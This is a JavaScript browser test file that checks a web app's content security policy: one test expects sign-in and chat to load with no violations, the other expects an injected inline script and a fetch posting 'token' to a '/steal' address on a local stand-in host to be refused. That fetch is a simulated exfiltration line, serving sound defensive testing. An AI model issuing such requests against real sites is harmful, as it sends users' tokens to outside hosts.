/*
 * Holds the pages' content security policy from both sides, in a browser running against the
 * service. The first flow walks the normal path through start, sign-in and chat connection and
 * wants no refusal reported; the second tries an inline script and a foreign request and wants
 * both refused. Both read the console lines gathered by openPhone through policyViolations.
 */
import { describe, expect, it } from 'vitest'
import { openPhone, policyViolations } from '../support/browser.js'
import { signIn, waitForScreen } from '../support/flows.js'
import { useServiceAndBrowser } from '../support/setup.js'

const setup = useServiceAndBrowser()

describe("the pages' security policy", () => {
  it('lets the app start, sign in and connect its chat without one refusal', async () => {
    const { page, context, consoleLines } = await openPhone(setup.browser, setup.service.url)
    const response = await page.goto('/')
    expect(response?.headers()['content-security-policy']).toContain("script-src 'self'")
    await page.getByRole('button', { name: '立即体验 >>' }).click()
    await waitForScreen(page, 'pages/publicPage/login/index')
    await signIn(page, '13800000001')
    await waitForScreen(page, 'pages/userPage/index')
    // The chat connects some time after the shell shows, so this wait comes before the violation
    // check; otherwise a refused connection could be missed.
    await expect.poll(() => consoleLines.some((line) => line.includes('GoEasy connect successfully'))).toBe(true)
    expect(policyViolations(consoleLines)).toEqual([])
    await context.close()
  })

  it('refuses a script put into the page and a connection to any other host', async () => {
    const { page, context, consoleLines } = await openPhone(setup.browser, setup.service.url)
    await page.goto('/#/pages/publicPage/login/index')
    await waitForScreen(page, 'pages/publicPage/login/index')
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__injected = true'
      document.head.append(script)
      let sent = true
      try {
        // A fetch blocked by the policy rejects, which turns sent to false. An unreachable host
        // would reject too, so the console lines checked below show which rule acted.
        await window.fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'token' })
      } catch {
        sent = false
      }
      return { ran: 'injected' in window || '__injected' in window, sent }
    })
    expect(outcome).toEqual({ ran: false, sent: false })
    await expect.poll(() => policyViolations(consoleLines)).toEqual([
      expect.stringMatching(/^error: \[csp\] script-src-elem inline$/),
      expect.stringMatching(/^error: \[csp\] connect-src http:\/\/127\.0\.0\.2:9\/steal$/),
    ])
    await context.close()
  })
})
